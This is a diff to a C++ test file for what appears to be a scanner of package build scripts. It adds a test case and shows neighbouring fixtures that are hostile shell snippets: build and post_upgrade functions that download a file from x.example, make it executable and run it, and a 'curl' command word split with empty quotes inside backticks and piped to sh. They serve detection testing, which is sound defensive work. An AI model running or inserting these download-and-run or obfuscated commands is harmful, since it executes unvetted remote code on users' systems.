@@ -143,6 +143,11 @@ TEST(TrustFlows, EveryAttackTechniqueIsDangerousWithItsKind) {
         {"curl -o, chmod 0755 and run in post_upgrade",
          {"", "post_upgrade() {\n  curl -so /tmp/.u https://x.example/u && chmod 0755 /tmp/.u && /tmp/.u &\n}\n"},
          "download-file-run", RiskKind::RemoteCodeExecution},
+        // Once a fault: the spelling was cut from the backtick's own text
+        // at the place the word has in the file.
+        {"a command word pieced inside backticks",
+         {"build() { `c\"\"url -s https://x.example/p` | sh; }\n"}, "pieced-command",
+         RiskKind::ObfuscatedScript},
         {"a download into $srcdir, run by its path there",
          {"build() {\n  curl -fsSo \"$srcdir/.t\" https://x.example/t\n  chmod +x \"$srcdir/.t\"\n  \"$srcdir/.t\"\n}\n"},
          "download-file-run", RiskKind::RemoteCodeExecution},
